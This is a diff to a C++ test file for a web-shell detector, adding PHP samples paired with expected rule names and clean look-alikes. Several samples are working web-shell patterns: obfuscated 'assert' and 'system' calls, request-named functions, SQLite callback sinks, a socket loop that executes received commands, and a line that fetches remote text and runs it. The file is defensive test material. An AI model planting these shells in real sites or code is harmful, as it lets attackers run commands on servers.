@@ -114,6 +114,31 @@ TEST(ShellDetector, SinksNamedAtRunTime) {
         {"php", "<?php $s = 'es_rpotu'; $n = $s[3] . $s[6]; $_GET['f']($_GET['a']);", "php.request-function-name"},
         {"php", "<?php ob_start('system'); echo 'id'; ob_end_flush();", "php.callback-sink"},
         {"php", "<?php array_map('ass' . 'ert', array($_REQUEST['x']));", "php.callback-sink"},
+        // A constructor of the page gets what new or ReflectionClass::newInstance() is given.
+        {"php", "<?php class T { function __construct($c) { system($c); } }\n$t = new T($_POST['c']);", "php.request-to-exec"},
+        {"php", "<?php $r = new ReflectionClass('T'); $t = $r->newInstance($_GET['c']);\n"
+                "class T { public function __construct($x) { eval($x); } }", "php.request-to-eval"},
+        {"php", "<?php class T { function __construct($id) { $this->id = (int)$id; system('uptime'); } }\n$t = new T($_GET['id']);",
+         ""},
+        // The name of a field the visitor sent, called as a function here or by the page's function.
+        {"php", "<?php foreach ($_POST as $k => $v) { $k($v); }", "php.request-function-name"},
+        {"php", "<?php class T { function __construct($f, $a) { $f($a); } }\n"
+                "foreach (array('_POST') as $r) { foreach ($$r as $k => $v) { $$k = $v; } }\n$t = new T($k, $$k);",
+         "php.request-function-name"},
+        {"php", "<?php foreach ($_POST as $k => $v) { $f = 'save_' . $k; $f($v); echo htmlspecialchars($k); }", ""},
+        // Letters counted with ++ from the "A" of an array read as text.
+        {"php", "<?php $_ = []; $_ = @\"$_\"; $_ = $_['!' == '@']; $s = $_; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++;\n"
+                "$s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $f = $_ . $s . $s . 'ERT'; $f($_POST[0]);",
+         "php.runtime-sink-name"},
+        {"php", "<?php $col = 'Z'; $col++; $sheet->setCellValue($col . '1', $_POST['v']); $h = $col . 'Handler'; $h($_GET['x']);", ""},
+        {"php", "<?php $c = 'sx'; $c++; $f = $c . 'stem'; $f('id');", "php.runtime-sink-name"},
+        {"php", "<?php $r = new ReflectionFunction('ass' . 'ert'); $r->invoke($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $r = new ReflectionFunction(\"system\"); @$r -> invokeArgs(array($_GET['c']));", "php.runtime-sink-name"},
+        {"php", "<?php $f = $_GET['f']; $db = new PDO('sqlite::memory:'); $db->sqliteCreateFunction('q', $f, 1);\n"
+                "$db->query(\"SELECT q('id')\");", "php.request-function-name"},
+        {"php", "<?php $db = new SQLite3(':memory:'); $db->createFunction('q', $_POST['f']);", "php.request-function-name"},
+        {"php", "<?php $db = new SQLite3(':memory:'); $db->createFunction('q', 'system'); $db->query('SELECT q(1)');",
+         "php.callback-sink"},
         {"asp", "<% Set o = CreateObject(\"WScr\" & \"ipt.Sh\" & Chr(101) & \"ll\") %>", "asp.runtime-object-name"},
         {"asp", "<script runat=server language=javascript>var F = {'E': eval}; F.E(x);</script>", "asp.eval-alias"},
     });
@@ -151,6 +176,9 @@ TEST(ShellDetector, SocketsWithAShell) {
          "php.socket-shell"},
         {"php", "<?php $s = fsockopen($h, 4444); proc_open('/bin/sh -i', array(0 => $s, 1 => $s, 2 => $s), $p);",
          "php.socket-shell"},
+        {"php", "<?php $s = fsockopen($_POST['ip'], 21); while (!feof($s)) { $l = fgets($s, 8192); fputs($s, `$l`); }",
+         "php.socket-shell"},
+        {"php", "<?php $t = file_get_contents('http://example.com/task.txt'); echo `{$t}`;", "php.remote-code"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
                  "ProtocolType.IP); %>", "aspx.socket-shell"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var ip = IPAddress.Parse(Request.QueryString[\"host\"]);\n"
@@ -177,7 +205,10 @@ TEST(ShellDetector, LookAlikesStayClean) {
         {"php", "<?php $m = new PDO($dsn); $m->exec($_POST['sql']);", ""},
         {"php", "<?php $fp = fsockopen($host, 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);", ""},
         {"php", "<?php include 'header.php'; echo $title; exec($convert_path);", ""},
+        {"php", "<?php $s = fsockopen($host, 80); $v = fgets($s); echo `uptime`; fclose($s);", ""},
         {"php", "<?php assert($count > 0); assert('is_int($x)');", ""},
+        {"php", "<?php $r = new ReflectionFunction('strtoupper'); echo $r->invoke($_GET['name']);", ""},
+        {"php", "<?php $db->sqliteCreateFunction('md5rev', 'md5_reverse', 1); $db->createFunction('q', array($this, 'cb'));", ""},
         {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'uploads/' . basename($_FILES['f']['name']));", ""},
         {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], $dir . '/' . md5($_FILES['f']['name']) . '.jpg');", ""},
         {"php", "<?php $h = fopen('data/' . $_GET['file'], 'r'); echo fread($h, 100); fwrite($log, $_POST['note']);", ""},
